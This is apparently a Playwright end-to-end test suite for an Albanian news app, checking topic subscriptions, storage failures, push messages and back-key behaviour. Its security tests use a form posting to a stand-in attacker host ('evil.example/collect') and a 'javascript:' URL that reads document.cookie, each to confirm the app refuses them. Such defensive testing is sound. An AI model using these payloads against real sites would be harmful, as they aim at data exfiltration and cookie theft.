import { DEMO, demo, expect, openedUrls, storageThrows, test, usePushClient } from './fixtures';

/**
 * The order counts: the first start is expected to subscribe in exactly this sequence.
 */
const FIVE = ['horoskopi', 'orvo', 'content', 'njoftime', 'offer'];

test.describe('start-up', () => {
  test('the first start subscribes the five topics in order and starts the tracker; a second start subscribes nothing', async ({
    page,
  }) => {
    await usePushClient(page, 'client-first-run');
    await page.goto('/');
    await expect
      .poll(async () => (await demo.subscriptions()).map((s) => `${s.op} ${s.topic}`))
      .toEqual(FIVE.map((t) => `subscribe ${t}`));
    expect(new Set((await demo.subscriptions()).map((s) => s.client))).toEqual(new Set(['client-first-run']));
    await expect
      .poll(async () => (await demo.analytics())[0])
      .toEqual({ hit: 'start', trackingId: 'UA-00000000-1' });
    const stored = await page.evaluate(() => localStorage.getItem('lorvane.topics'));
    expect(JSON.parse(stored ?? 'null')).toEqual([
      { Name: 'Horoskopi', Code: 'horoskopi', Enabled: true },
      { Name: 'Orvo', Code: 'orvo', Enabled: true },
      { Name: 'Artikuj nga tevra', Code: 'content', Enabled: true },
      { Name: 'Njoftime', Code: 'njoftime', Enabled: true },
      { Name: 'Oferta Speciale', Code: 'offer', Enabled: true },
    ]);

    await page.reload();
    await expect(page.locator('page-home h1')).toHaveText('Lorvane');
    await expect.poll(async () => (await demo.analytics()).filter((h) => h.hit === 'start').length).toBe(2);
    expect(await demo.subscriptions()).toHaveLength(5);
  });

  test('the bell tapped while the first read of the store is slow: one stored list, five subscriptions', async ({
    page,
  }) => {
    // The store's code stands in for a slow first call through the device bridge.
    let release!: () => void;
    const held = new Promise<void>((done) => (release = done));
    await page.route(/\/assets\/storage-[^/]*\.js$/, async (route) => {
      await held;
      await route.continue();
    });
    await page.goto('/');
    await page.getByRole('button', { name: 'Lajmerimet' }).click();
    const settings = page.locator('page-settings');
    await expect(settings.locator('ion-list-header')).toHaveText('Lajmerimet');
    // The start sequence has run and waits for the same read.
    await expect.poll(async () => (await demo.analytics())[0]?.hit).toBe('start');
    release();
    await expect(settings.locator('ion-toggle')).toHaveText([
      'Horoskopi',
      'Orvo',
      'Artikuj nga tevra',
      'Njoftime',
      'Oferta Speciale',
    ]);
    await expect
      .poll(async () => (await demo.subscriptions()).map((s) => `${s.op} ${s.topic}`))
      .toEqual(FIVE.map((t) => `subscribe ${t}`));
    // Gives a second seeding the time to send subscriptions that must not be there.
    await page.waitForTimeout(500);
    expect(await demo.subscriptions()).toHaveLength(5);
    expect(
      await page.evaluate(() => JSON.parse(localStorage.getItem('lorvane.topics') ?? 'null')),
    ).toHaveLength(5);
  });

  test('an unreadable stored topic list is replaced by the defaults at start', async ({ page }) => {
    await page.addInitScript(() => {
      if (!sessionStorage.getItem('seeded')) {
        sessionStorage.setItem('seeded', '1');
        localStorage.setItem('lorvane.topics', '{"broken":');
      }
    });
    await page.goto('/');
    await expect.poll(async () => (await demo.subscriptions()).length).toBe(5);
    const stored = await page.evaluate(() => JSON.parse(localStorage.getItem('lorvane.topics') ?? 'null'));
    expect(stored).toHaveLength(5);
  });
});

test.describe('storage that throws', () => {
  test('start-up completes and subscribes nothing, the settings show only their header, the back key works', async ({
    page,
  }) => {
    await storageThrows(page);
    await page.goto('/');
    await expect(page.locator('page-latest top-eight .card').first()).toBeVisible();
    await expect.poll(async () => (await demo.analytics())[0]?.hit).toBe('start');
    await page.getByRole('button', { name: 'Lajmerimet' }).click();
    await expect(page.locator('page-settings ion-list-header')).toHaveText('Lajmerimet');
    // Gives a late read the time to draw switches that must not be there.
    await page.waitForTimeout(300);
    await expect(page.locator('page-settings ion-toggle')).toHaveCount(0);
    expect(await demo.subscriptions()).toEqual([]);
    await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
    await expect(page.locator('page-settings')).toHaveCount(0);
    await expect(page.locator('page-home')).toBeVisible();
  });
});

test.describe('start page policy', () => {
  test('refuses form submissions and names no origin the app does not use', async ({ page }) => {
    await page.goto('/');
    const policy =
      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    // Turns the policy text into a map from directive to its values: `form-action 'none'` becomes
    // the key `form-action` with `["'none'"]`. A trailing semicolon merely adds an empty key
    // without values. If the policy is absent, the map has no `form-action` and the next check
    // fails.
    const directives = new Map(
      policy.split(';').map((d) => {
        const [name, ...values] = d.trim().split(/\s+/);
        return [name, values] as const;
      }),
    );
    expect(directives.get('form-action')).toEqual(["'none'"]);
    const used = new Set([
      DEMO,
      'https://maps.googleapis.com',
      'https://maps.gstatic.com',
      'https://*.googleapis.com',
    ]);
    // Keeps just the values written as http or https addresses, so keywords such as `'self'` are
    // passed over. The comparison runs one way: an origin in the policy but not in `used` fails,
    // while one in `used` that the policy lacks does not.
    const named = [...directives.values()].flat().filter((v) => /^https?:\/\//.test(v));
    expect(named.filter((origin) => !used.has(origin))).toEqual([]);

    const violated = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          // The listener must be in place before `submit()`, since the violation event is fired
          // once. A promise settles a single time, so the timer's "not refused" counts only if no
          // violation has come within three seconds.
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective));
          const form = document.createElement('form');
          form.action = 'https://evil.example/collect';
          form.method = 'post';
          document.body.append(form);
          form.submit();
          setTimeout(() => resolve('not refused'), 3000);
        }),
    );
    expect(violated).toBe('form-action');
    // The refused submission must not have led the page away: same origin, and the home page is
    // still in the document.
    expect(
      await page.evaluate(() => [location.origin, document.querySelector('page-home') !== null]),
    ).toEqual([new URL(page.url()).origin, true]);
  });
});

test.describe('home page', () => {
  test('shows the bar, the search bar and four icon-only tab buttons', async ({ page }) => {
    await page.goto('/');
    const home = page.locator('page-home');
    await expect(home.getByRole('heading', { level: 1 })).toHaveText('Lorvane');
    await expect(home.getByRole('button', { name: 'Lajmerimet' }).locator('svg')).toBeVisible();
    await expect(home.locator('input[type="search"]')).toHaveAttribute('placeholder', 'Kerko');
    const tabs = home.getByRole('tab');
    // The buttons hold icons and no text, so four empty strings are expected, and the names are
    // checked through the accessible name instead.
    await expect(tabs).toHaveText(['', '', '', '']);
    for (const [i, name] of ['Te fundit', 'Te rekomanduara', 'Orvo', 'Kategorite'].entries()) {
      await expect(tabs.nth(i)).toHaveAccessibleName(name);
      await expect(tabs.nth(i).locator('svg')).toBeVisible();
    }
    await expect(tabs.first()).toHaveAttribute('aria-selected', 'true');
    await page.screenshot({ path: `test-results/home-${test.info().project.name}.png` });
  });

  test('a search opens the results with the text as typed and reports "Kerkim"', async ({ page }) => {
    await page.goto('/');
    const input = page.locator('page-home input[type="search"]');
    // The spaces around the word are deliberate: they must survive both in the reported label and
    // in the field, so trimming the input at either place would fail the test.
    await input.fill('  Tirana ');
    await input.press('Enter');
    await expect
      .poll(async () => (await demo.events()).map((e) => [e.category, e.action, e.label]))
      .toContainEqual(['Kerkim', 'HomePage', '  Tirana ']);
    await expect(input).toHaveValue('  Tirana ');
  });
});

test.describe('push messages', () => {
  // Shared by the tests below. `topicName` comes back as the alert's title and the event's action,
  // `description` as the alert's text and the event's label.
  const link = {
    type: 'link',
    url: 'https://www.lorvane.al/lajme/nje-lajm',
    topic: 'content',
    topicName: 'Artikuj',
    description: 'Një lajm i ri',
  };

  test('a tapped link message opens its address and reports the event', async ({ page }) => {
    await usePushClient(page, 'client-tap');
    await page.goto('/');
    // The five subscriptions show that the start has got as far as the topics before the message
    // is sent.
    await expect.poll(async () => (await demo.subscriptions()).length).toBe(5);
    await demo.push({ topic: 'content', wasTapped: true, data: link, client: 'client-tap' });
    await expect.poll(() => openedUrls(page)).toEqual([link.url]);
    await expect
      .poll(async () => (await demo.events()).map((e) => [e.category, e.action, e.label]))
      .toEqual([['Hapje Notifications', 'Artikuj', 'Një lajm i ri']]);
    await expect(page.locator('ion-alert')).toHaveCount(0);
  });

  test('a tap that started the app is handled once it has started', async ({ page }) => {
    // Sent before the page exists, so the message has to be kept for `client-cold` until a page
    // with that name loads.
    await demo.push({ topic: 'content', wasTapped: true, data: link, client: 'client-cold' });
    await usePushClient(page, 'client-cold');
    await page.goto('/');
    await expect.poll(() => openedUrls(page)).toEqual([link.url]);
    // The list of opened addresses starts empty after a reload. An entry appearing now would mean
    // that the same tap had been handled a second time.
    await page.reload();
    await expect(page.locator('page-home h1')).toHaveText('Lorvane');
    await page.waitForTimeout(500);
    expect(await openedUrls(page)).toEqual([]);
  });

  test('a foreground message shows the alert: "Mbyll" does nothing, "Hap" acts', async ({ page }) => {
    await usePushClient(page, 'client-fg');
    await page.goto('/');
    await demo.pushLive({ topic: 'content', wasTapped: false, data: link, client: 'client-fg' });
    const alert = page.locator('ion-alert');
    await expect(alert.locator('.alert-title')).toHaveText('Artikuj');
    await expect(alert.locator('.alert-message')).toHaveText('Një lajm i ri');
    await expect(alert.locator('button')).toHaveText(['Mbyll', 'Hap']);
    await alert.getByRole('button', { name: 'Mbyll' }).click();
    // Waits until the alert has gone, so the two checks that follow see the state after "Mbyll"
    // has taken effect.
    await expect(alert).toHaveCount(0);
    expect(await openedUrls(page)).toEqual([]);
    expect(await demo.events()).toEqual([]);

    await demo.pushLive({ topic: 'content', wasTapped: false, data: link, client: 'client-fg' });
    await page.locator('ion-alert').getByRole('button', { name: 'Hap' }).click();
    await expect.poll(() => openedUrls(page)).toEqual([link.url]);
    // Two messages were shown but one event is expected, the one from "Hap". Closing the first
    // alert added nothing.
    await expect
      .poll(async () => (await demo.events()).map((e) => e.category))
      .toEqual(['Hapje Notifications']);
  });

  test('an unsafe or unknown message opens nothing and reports nothing', async ({ page }) => {
    await usePushClient(page, 'client-bad');
    await page.goto('/');
    // The spread copies the valid message and replaces just its address, so the `javascript:`
    // scheme is the sole difference from the message that opens a page above.
    await demo.push({
      topic: 'content',
      wasTapped: true,
      data: { ...link, url: 'javascript:alert(document.cookie)' },
      client: 'client-bad',
    });
    // A `list` message for a topic that has no page to open, in contrast to the `link` type used
    // elsewhere in this group.
    await demo.push({
      topic: 'njoftime',
      wasTapped: true,
      data: { type: 'list', topic: 'njoftime' },
      client: 'client-bad',
    });
    // Nothing on the screen marks a message as ignored, so a fixed wait gives a wrong reaction
    // time to show itself.
    await page.waitForTimeout(500);
    expect(await openedUrls(page)).toEqual([]);
    expect(await demo.events()).toEqual([]);
  });

  test('the back key closes an open alert before anything else', async ({ page }) => {
    await usePushClient(page, 'client-back');
    await page.goto('/');
    await demo.pushLive({ topic: 'content', wasTapped: false, data: link, client: 'client-back' });
    await expect(page.locator('ion-alert')).toBeVisible();
    // The key reaches the app as a `backbutton` event on the document, which lets the test press
    // it without a device.
    await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
    await expect(page.locator('ion-alert')).toHaveCount(0);
    await expect(page.locator('page-home')).toBeVisible();
    // Closing by the back key counts like "Mbyll": the message's address is not opened.
    expect(await openedUrls(page)).toEqual([]);
  });
});

test.describe('back key', () => {
  test('the back key closes an open side menu first, then goes back one page at a time', async ({ page }) => {
    const back = () => page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
    await page.goto('/');
    await page.getByRole('tab', { name: 'Kategorite', exact: true }).click();
    await page.locator('page-categories').getByText('Lajme', { exact: true }).click();
    await expect(page.locator('page-content .article-card').first()).toBeVisible();
    await page.locator('page-contentnav ion-menu-button').click();
    const menu = page.locator('page-contentnav ion-menu');
    // The first press is sent once the menu itself reports that it is open. A press during the
    // opening could be taken as a step back to the previous page.
    await expect.poll(() => menu.evaluate((m) => (m as HTMLIonMenuElement).isOpen())).toBe(true);
    await back();
    await expect(menu).not.toHaveClass(/show-menu/);
    // The first press must use itself up on the menu: the category page is still there, and it
    // takes the second press to remove it.
    await expect(page.locator('page-contentnav')).toHaveCount(1);
    await back();
    await expect(page.locator('page-contentnav')).toHaveCount(0);
    await expect(page.locator('page-categories')).toBeVisible();
    // On the home page the key sends the app to the background (a browser has none): the page stays.
    await back();
    await expect(page.locator('page-home')).toBeVisible();
  });
});
